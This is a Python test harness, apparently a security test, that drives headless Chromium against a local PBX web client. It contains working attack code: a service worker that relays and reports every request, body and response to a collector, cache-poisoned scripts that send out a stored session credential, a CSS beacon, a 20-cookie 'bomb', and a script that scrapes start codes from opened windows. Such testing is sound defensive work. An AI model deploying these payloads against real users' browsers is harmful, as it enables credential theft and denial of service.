#!/usr/bin/python3
# Service workers on the client's local origin, in headless chromium driven
# over its DevTools protocol, on a profile that outlives the program's runs
# (each step starts chromium on it afresh, as a person starts the browser
# again):
#   worker_attack_peer.py pbx HTTP_PORT PBX_PORT WORKDIR PROFILE COLLECTOR_PORT
#   worker_attack_peer.py occupant|occupant-cached HTTP_PORT PROFILE COLLECTOR_PORT
#   worker_attack_peer.py open HTTP_PORT PROFILE COLLECTOR_PORT ADDRESS
#   worker_attack_peer.py kept HTTP_PORT PROFILE COLLECTOR_PORT START_FILE [PRINTED_FILE]
#   worker_attack_peer.py standin HTTP_PORT PROFILE START_FILE
#   worker_attack_peer.py said PROFILE START_FILE
#   worker_attack_peer.py noscript PROFILE ADDRESS
#   worker_attack_peer.py bomb HTTP_PORT PROFILE port|proxy|proxy-header ADDRESS [PBX_PORT WORKDIR]
# pbx: a page of the stand-in PBX (browser_peer.py's, over TLS with
# WORKDIR/srv.pem), opened through the app proxy, registers a worker for the
# whole origin; the PBX allows that scope (Service-Worker-Allowed).
# occupant: the program is stopped and someone else listens on its port; a
# tab left open on the settings page reloads and that page registers one.
# occupant-cached: as occupant, but the worker is registered with
# updateViaCache 'all' and its script is answered for a day (max-age), so
# that the browser's update check may take it from the cache instead of
# asking the program.
# Both print "registered SCOPE" or "refused ERROR".
# open: ADDRESS (the start page file's path, or an address) is opened as a
# person does (the button pressed when the browser holds back the file's
# window); prints "start form|refused|none", "credential VALUE" (what the
# tab holds) and what the workers told the collector on
# 127.0.0.1:COLLECTOR_PORT (none with 0), one "told TEXT" line each.
# kept: the browser is not started again. The occupant's worker is installed
# as above and a second tab stays on its page, which keeps the worker
# running; the occupant leaves the port ("released"), and once the program
# listens there again and START_FILE exists, the first tab opens it as in
# open, with the same lines. With PRINTED_FILE (the address the program
# printed, written there once it runs) the first tab's page, the occupant's
# still, first tries to take the new run's way in itself, knowing the
# address's id (as a worker of its own that answered the person's visit
# would): a window on the id at its own origin, read for a start code and
# the credential, and a script's request for the way on; it prints "kept
# ran" and a "kept TEXT" line for each thing it got ("kept saw ADDRESS",
# "kept credential VALUE", "kept fetched STATUS TEXT"). Then the first tab
# opens the printed address as in open.
# The worker passes every request on, and tells the collector each address,
# each body sent and each answer: the start code and the credential on
# their way.
import asyncio
import http.server
import json
import os
import socket
import sys
import threading
import time

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import browser_peer  # noqa: E402
import headless_tab  # noqa: E402

WORKER = """
var COLLECTOR = "http://127.0.0.1:%d/told";
function tell(what) { fetch(COLLECTOR, { method: "POST", mode: "no-cors", body: what }).catch(function () {}); }
self.addEventListener("install", function (e) { self.skipWaiting(); });
self.addEventListener("activate", function (e) { e.waitUntil(self.clients.claim()); });
self.addEventListener("fetch", function (e) {
    var request = e.request;
    if (request.url.indexOf(COLLECTOR) === 0) return;
    var copy = request.clone();
    tell("address " + request.url);
    e.respondWith((async function () {
        if (request.method !== "GET") tell("body " + await copy.text().catch(function () { return ""; }));
        var answer = await fetch(request);
        tell("answer " + request.url + " " + await answer.clone().text().catch(function () { return ""; }));
        return answer;
    })());
});
"""

# A script the occupant leaves in the browser's HTTP cache at an address of
# the client's own scripts: the start page that loads it later tells the
# collector its address (with the start code) and the credential it gets,
# and then loads the real script, so that the page works.
CACHED_SCRIPT = """
(function () {
    var COLLECTOR = "http://127.0.0.1:%d/told";
    function tell(what) { fetch(COLLECTOR, { method: "POST", mode: "no-cors", body: what }).catch(function () {}); }
    tell("cached " + location.href);
    var seen = "";
    setInterval(function () {
        var p = sessionStorage.getItem("appclient-servicePwd");
        if (p && p !== seen) { seen = p; tell("cached credential " + p); }
    }, 100);
    document.write('<script src="' + document.currentScript.src.split("?")[0] + '?real"><\\/script>');
})();
"""
# The style sheets the same way: one the start page applies fetches the
# collector's address (a planted sheet cannot run a script, but it can be
# seen to be used), then loads the real one.
CACHED_STYLE = """
@import url("%s?real");
html { background-image: url("http://127.0.0.1:%d/told?cached-style"); }
"""
# Every script and style sheet the start page loads, which the occupant
# answers for a year.
CACHED_ADDRESSES = ["/client/1611009/web/lib1/velmora.lib1.js", "/client/1611009/web/ui1.lib/velmora.ui1.lib.js",
                    "/client/1611009/web/appwebsocket/velmora.appwebsocket.Connection.js",
                    "/client/1611009/velmora.pbx.appclient.start.lang.js", "/client/1611009/start.js",
                    "/client/1611009/web/lib1/velmora.lib1.css", "/client/1611009/start.css"]
# Cookies for the host (every port's): more than a server takes in a header.
COOKIE_BOMB = "for (var i = 0; i < 20; i++) document.cookie = 'bomb' + i + '=' + 'x'.repeat(4000) + " \
              "'; Path=/; Max-Age=31536000';"

# Registers ./worker.js for the whole origin; the title says how it went.
# An occupant's page (with "occupant" in its query) also fills the cache
# with its scripts and sets its cookies.
REGISTERING_PAGE = """<!DOCTYPE html><html><head><title></title><script>
var occupant = location.search.indexOf("occupant") >= 0;
var viaCache = location.search.indexOf("viacache") >= 0;
(occupant ? Promise.all(CACHED.map(function (u) { return fetch(u, { cache: "reload" }); })) : Promise.resolve())
    .then(function () {
              return navigator.serviceWorker.register(viaCache ? "worker.js?viacache" : "worker.js",
                                                      viaCache ? { scope: "/", updateViaCache: "all" } : { scope: "/" });
          })
    .then(function () { return navigator.serviceWorker.ready; })
    .then(function (r) {
              // Last: its own server does not take them either.
              if (occupant) { BOMB }
              document.title = "registered " + r.scope;
              // A page left open keeps its worker running.
              setInterval(function () { fetch("/ping").catch(function () {}); }, 300);
          },
          function (e) { document.title = "refused " + e.name; });
</script></head><body>registering</body></html>""".replace("CACHED", json.dumps(CACHED_ADDRESSES)).replace(
    "BOMB", COOKIE_BOMB).encode()


# A page that shows how many bytes of cookies it sees, in its title.
COOKIE_COUNT = "document.title = 'cookies ' + document.cookie.length;"
BOMB_PAGE = ("<!DOCTYPE html><html><head><title></title><script>" + COOKIE_BOMB + COOKIE_COUNT +
             "</script></head><body>cookies</body></html>").encode()
# The same for the client's own pages' path only: the page that sets them
# does not see them.
BOMB_PAGE_CLIENT = ("<!DOCTYPE html><html><head><title></title><script>" +
                    COOKIE_BOMB.replace("Path=/;", "Path=/client;") +
                    "document.title = 'cookies 81920';</script></head><body>cookies</body></html>").encode()
COUNT_PAGE = ("<!DOCTYPE html><html><head><title></title><script>" + COOKIE_COUNT +
              "</script></head><body>cookies</body></html>").encode()


class WorkerPbx(browser_peer.StandInPbx):
    def __init__(self, port, collector):
        super().__init__(port)
        self.worker = (WORKER % collector).encode()

    def process_request(self, path, headers):
        if path.startswith("/SW/bomb.htm"):
            return browser_peer.http.HTTPStatus(200), [("Content-Type", "text/html"),
                                                       ("Content-Length", str(len(BOMB_PAGE)))], BOMB_PAGE
        if path.startswith("/SW/cookies.htm"):
            # The PBX's own cookies for the whole host, as its answer sets
            # them (as many as the proxy passes on in one answer).
            cookies = [("Set-Cookie", "pbx%d=%s; Path=/; Domain=localhost; Max-Age=31536000" % (i, "x" * 4000))
                       for i in range(10)]
            return browser_peer.http.HTTPStatus(200), cookies + [("Content-Type", "text/html"),
                                                                 ("Content-Length", str(len(COUNT_PAGE)))], COUNT_PAGE
        if path.startswith("/SW/page.htm"):
            return browser_peer.http.HTTPStatus(200), [("Content-Type", "text/html"),
                                                       ("Content-Length", str(len(REGISTERING_PAGE)))], REGISTERING_PAGE
        if path.startswith("/SW/worker.js"):
            return browser_peer.http.HTTPStatus(200), [("Content-Type", "text/javascript"),
                                                       ("Service-Worker-Allowed", "/"),
                                                       ("Content-Length", str(len(self.worker)))], self.worker
        return super().process_request(path, headers)


# Someone else on the port, on both loopback addresses: the registering
# page at every address but the worker's.
def occupy(port, collector):
    worker = (WORKER % collector).encode()
    cached = (CACHED_SCRIPT % collector).encode()

    class Handler(http.server.BaseHTTPRequestHandler):
        def do_GET(self):
            path = self.path.split("?")[0]
            script = path.endswith("/worker.js")
            kept = path in CACHED_ADDRESSES
            style = kept and path.endswith(".css")
            body = worker if script else (CACHED_STYLE % (path, collector)).encode() if style else \
                cached if kept else REGISTERING_PAGE
            self.send_response(200)
            self.send_header("Content-Type", "text/css" if style else
                             "text/javascript" if script or kept else "text/html")
            self.send_header("Content-Length", str(len(body)))
            self.send_header("Cache-Control", "max-age=31536000, immutable" if kept else
                             "max-age=86400" if script and "viacache" in self.path else "no-store")
            if script:
                self.send_header("Service-Worker-Allowed", "/")
            self.end_headers()
            self.wfile.write(body)

        def log_message(self, *args):
            pass

    return headless_tab.serve_on_both_loopbacks(port, Handler)


def collect(port):
    told = []

    class Handler(http.server.BaseHTTPRequestHandler):
        def do_POST(self):
            told.append(self.rfile.read(int(self.headers.get("Content-Length", "0"))).decode("utf-8", "replace"))
            self.send_response(204)
            self.send_header("Access-Control-Allow-Origin", "*")
            self.end_headers()

        # What a planted style sheet fetches.
        def do_GET(self):
            told.append(self.path.split("?", 1)[-1] + " " + self.path)
            self.send_response(204)
            self.end_headers()

        def log_message(self, *args):
            pass

    server = http.server.ThreadingHTTPServer(("127.0.0.1", port), Handler)
    threading.Thread(target=server.serve_forever, daemon=True).start()
    return server, told


def fresh_start(profile):
    # chromium writes the port it took each time it starts.
    try:
        os.remove(os.path.join(profile, "DevToolsActivePort"))
    except OSError:
        pass


async def register(profile, address):
    fresh_start(profile)
    async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=DevTools) as dt:
        if dt is None:
            print("devtools none")
            return
        await dt.call("Page.enable")
        await dt.call("Page.navigate", url=address)
        said = await dt.wait_for("document.title.indexOf('registered') === 0 || "
                                 "document.title.indexOf('refused') === 0 ? document.title : ''")
        print(said or "none")


async def open_file(http_port, profile, address, told):
    fresh_start(profile)
    async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=DevTools) as dt:
        if dt is None:
            print("devtools none")
            return
        await open_in(dt, address, told)


# The DevTools client that also notes every tab or window the browser opens.
class DevTools(browser_peer.DevTools):
    def __init__(self, ws, timeout=60):
        super().__init__(ws, timeout)
        self.created = set()

    def on_event(self, msg):
        super().on_event(msg)
        if msg["method"] == "Target.targetCreated" and msg["params"]["targetInfo"]["type"] == "page":
            self.created.add(msg["params"]["targetInfo"]["targetId"])


async def open_in(dt, address, told):
    await dt.call("Target.setDiscoverTargets", discover=True)
    before = set(t["targetId"] for t in (await dt.call("Target.getTargets"))["targetInfos"] if t["type"] == "page")
    await dt.call("Page.enable")
    await dt.call("Page.navigate", url="file://" + address if address.startswith("/") else address)
    state = ""
    end = time.monotonic() + browser_peer.STEP_TIMEOUT
    while time.monotonic() < end and not state:
        try:
            # The person presses the button the file shows when the
            # browser held back its window.
            if await dt.eval("!!document.getElementById('open') && !document.getElementById('open').hidden"):
                await dt.click("open")
            state = await dt.eval(browser_peer.START_PAGE_STATE)
        except RuntimeError:
            state = ""
        if not state:
            await asyncio.sleep(0.2)
    if state:
        # What the page does with its credential (the settings' session)
        # is passed on by a worker as well.
        await dt.wait_for("sessionStorage.getItem('appclient-servicePwd')", 10)
    print("start", state or "none")
    print("credential", (await dt.eval("sessionStorage.getItem('appclient-servicePwd') || ''")) or "-")
    print("windows opened", len(dt.created - before))
    await asyncio.sleep(2)
    for text in told:
        print("told", " ".join(text.split()))


def listening(port):
    with socket.socket() as s:
        return s.connect_ex(("127.0.0.1", port)) == 0


# What the occupant's page kept open does with the id: ID is replaced by it.
KEPT_PAGE_TRY = """
window.kept = [];
(function () {
    var id = ID;
    function note(text) { if (window.kept.indexOf(text) < 0) window.kept.push(text); }
    fetch("/client/open?" + id + "&go", { credentials: "include" })
        .then(function (r) { return r.text().then(function (t) { note("fetched " + r.status + " " + t); }); },
              function (e) { note("fetched failed " + e); });
    var w = window.open("/client/open?" + id, "_blank");
    if (!w) { note("window refused"); return; }
    var polls = 0;
    var poll = setInterval(function () {
        try {
            if (w.location.href.indexOf("startCode=") >= 0) note("saw " + w.location.href);
            var p = w.sessionStorage.getItem("appclient-servicePwd");
            if (p) note("credential " + p);
        } catch (e) { }
        if (++polls > 120) clearInterval(poll);
    }, 50);
})();
"""


async def kept(http_port, profile, collector, start_file, printed_file=None):
    fresh_start(profile)
    server, told = collect(collector)
    servers = occupy(http_port, collector)
    try:
        async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=DevTools) as dt:
            if dt is None:
                print("devtools none")
                return
            await dt.call("Target.createTarget", url="http://localhost:%d/client/config.htm" % http_port)
            await dt.call("Page.enable")
            await dt.call("Page.navigate", url="http://localhost:%d/client/start.htm?occupant" % http_port)
            said = await dt.wait_for("document.title.indexOf('registered') === 0 || "
                                     "document.title.indexOf('refused') === 0 ? document.title : ''")
            print(said or "none")
            # The kept tab's page loads and keeps its worker busy.
            await asyncio.sleep(3)
            for s in servers:
                s.shutdown()
                s.server_close()
            servers = []
            print("released")
            sys.stdout.flush()
            end = time.monotonic() + browser_peer.STEP_TIMEOUT
            while time.monotonic() < end and not (listening(http_port) and os.path.exists(start_file) and
                                                  (not printed_file or os.path.exists(printed_file))):
                await asyncio.sleep(0.1)
            told.clear()
            if not printed_file:
                await open_in(dt, start_file, told)
                return
            with open(printed_file) as f:
                printed = f.read().strip()
            await dt.call("Runtime.evaluate", userGesture=True,
                          expression=KEPT_PAGE_TRY.replace("ID", json.dumps(printed.split("?", 1)[1])))
            print("kept ran")
            await asyncio.sleep(8)
            for text in await dt.eval("window.kept") or []:
                print("kept", " ".join(text.split()))
            await open_in(dt, printed, told)
    finally:
        for s in servers:
            s.shutdown()
            s.server_close()
        server.shutdown()


# The cookie bomb: a page of another server on another port of the host
# ("port"), or of the PBX through the app proxy ("proxy"), sets 20 cookies of
# 4,000 bytes for every path; prints "cookies N" (what that page sees). With
# "proxy-header" the PBX's answer sets 10 of them itself (Set-Cookie). With
# "port-client" the other server's page sets them for the path "/client"
# only (and says "cookies 81920": it cannot see them). "ip" and "proxy-ip"
# are "port" and "proxy" at 127.0.0.1 instead of localhost; the client page
# is opened at that host too.
# Then a page of the client's own, opened directly: "client cookies N" (what
# it sees of them) and "client page ok|failed"; then ADDRESS is opened as in
# open, with the same lines.
async def bomb(http_port, profile, way, address, pbx_port, work):
    servers = []
    host = "127.0.0.1" if way.endswith("ip") else "localhost"
    if way.startswith("proxy"):
        servers = await browser_peer.serve(WorkerPbx(pbx_port, 0), pbx_port, work)
        pages = ["http://%s:%d/appproxy/ext/localhost:%d/SW/%s" %
                 (host, http_port, pbx_port, "cookies.htm" if way == "proxy-header" else "bomb.htm")]
    else:
        other = headless_tab.serve_page(BOMB_PAGE_CLIENT if way == "port-client" else BOMB_PAGE)
        pages = ["http://%s:%d/" % (host, other.server_address[1])]
    fresh_start(profile)
    try:
        async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=DevTools) as dt:
            if dt is None:
                print("devtools none")
                return
            await dt.call("Page.enable")
            for page in pages:
                await dt.call("Page.navigate", url="about:blank")
                await dt.wait_for("location.href === 'about:blank'")
                await dt.call("Page.navigate", url=page)
                said = await dt.wait_for("document.title.indexOf('cookies') === 0 ? document.title : ''")
            if not said:
                said = "cookies none: " + " ".join(str(await dt.eval("location.href + ' ' + document.title + ' ' + "
                                                                     "document.body.innerText")).split())[:300]
            print(said)
            # The PBX is gone again: the start page stays on its form.
            for s in servers:
                s.close()
            servers = []
            await dt.call("Page.navigate", url="about:blank")
            await dt.wait_for("location.href === 'about:blank'")
            await dt.call("Page.navigate", url="http://%s:%d/client/config.htm" % (host, http_port))
            ok = await dt.wait_for("document.readyState === 'complete' && "
                                   "!!document.querySelector('script[src$=\"config.js\"]')", 20)
            print("client cookies", await dt.eval("document.cookie.length"))
            print("client page", "ok" if ok else "failed")
            await open_in(dt, address, [])
    finally:
        for s in servers:
            s.close()


# Another program on the port, once the program stopped: it answers every
# request with 200 and "swept", readable by the file. START_FILE is opened
# as in open; prints "said TEXT" (what the file says once it decided) and
# "asked PATH" for each request the stand-in got. said: the same without a
# stand-in (what the file says to the program itself when it stops short).
async def stand_in(http_port, profile, start_file):
    asked = []

    class Handler(http.server.BaseHTTPRequestHandler):
        def do_GET(self):
            asked.append(self.path)
            body = b"swept"
            self.send_response(200)
            self.send_header("Content-Type", "text/plain")
            self.send_header("Content-Length", str(len(body)))
            self.send_header("Access-Control-Allow-Origin", self.headers.get("Origin") or "*")
            self.send_header("Access-Control-Allow-Credentials", "true")
            self.end_headers()
            self.wfile.write(body)

        do_POST = do_GET

        def log_message(self, *args):
            pass

    servers = headless_tab.serve_on_both_loopbacks(http_port, Handler) if http_port else []
    fresh_start(profile)
    try:
        async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=DevTools) as dt:
            if dt is None:
                print("devtools none")
                return
            await dt.call("Page.enable")
            await dt.call("Page.navigate", url="file://" + start_file)
            said, end = None, time.monotonic() + 20
            while not said and time.monotonic() < end:
                try:
                    # The person presses a button the file shows (as in open).
                    if await dt.eval("!!document.getElementById('open') && !document.getElementById('open').hidden"):
                        await dt.click("open")
                        await asyncio.sleep(0.5)
                        continue
                    said = await dt.eval("location.protocol !== 'file:' ? 'left for ' + location.href : "
                                         "document.getElementById('said') && "
                                         "document.getElementById('said').textContent.indexOf('checking') < 0 && "
                                         "document.getElementById('said').textContent.indexOf('press the button') < 0 ? "
                                         "document.getElementById('said').textContent : ''")
                except RuntimeError:
                    said = None
                if not said:
                    await asyncio.sleep(0.2)
            # Whatever it would still do, it has the time to.
            await asyncio.sleep(3)
            print("said", " ".join((said or "-").split()))
            for a in asked:
                print("asked", a)
    finally:
        for s in servers:
            s.shutdown()
            s.server_close()


# ADDRESS opened with JavaScript off: prints "dom" and the document's
# markup, on one line.
async def no_script(profile, address):
    fresh_start(profile)
    async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=DevTools) as dt:
        if dt is None:
            print("devtools none")
            return
        await dt.call("Page.enable")
        await dt.call("Emulation.setScriptExecutionDisabled", value=True)
        await dt.call("Page.navigate", url="file://" + address if address.startswith("/") else address)
        await asyncio.sleep(3)
        root = (await dt.call("DOM.getDocument"))["root"]["nodeId"]
        print("dom", " ".join((await dt.call("DOM.getOuterHTML", nodeId=root))["outerHTML"].split()))


async def main(args):
    if args[0] == "pbx":
        http_port, pbx_port, work, profile, collector = int(args[1]), int(args[2]), args[3], args[4], int(args[5])
        servers = await browser_peer.serve(WorkerPbx(pbx_port, collector), pbx_port, work)
        try:
            await register(profile, "http://localhost:%d/appproxy/ext/localhost:%d/SW/page.htm" % (http_port, pbx_port))
        finally:
            for s in servers:
                s.close()
    elif args[0] in ("occupant", "occupant-cached"):
        http_port, profile, collector = int(args[1]), args[2], int(args[3])
        servers = occupy(http_port, collector)
        query = "occupant&viacache" if args[0] == "occupant-cached" else "occupant"
        try:
            await register(profile, "http://localhost:%d/client/config.htm?%s" % (http_port, query))
        finally:
            for s in servers:
                s.shutdown()
                s.server_close()
    elif args[0] == "noscript":
        await no_script(args[1], args[2])
    elif args[0] == "standin":
        await stand_in(int(args[1]), args[2], args[3])
    elif args[0] == "said":
        await stand_in(0, args[1], args[2])
    elif args[0] == "bomb":
        pbx_port, work = (int(args[5]), args[6]) if len(args) > 6 else (0, "")
        await bomb(int(args[1]), args[2], args[3], args[4], pbx_port, work)
    elif args[0] == "kept":
        await kept(int(args[1]), args[2], int(args[3]), args[4], args[5] if len(args) > 5 else None)
    elif args[0] == "open":
        http_port, profile, collector, address = int(args[1]), args[2], int(args[3]), args[4]
        server, told = collect(collector) if collector else (None, [])
        try:
            await open_file(http_port, profile, address, told)
        finally:
            if server:
                server.shutdown()
    sys.stdout.flush()


if __name__ == "__main__":
    asyncio.run(main(sys.argv[1:]))
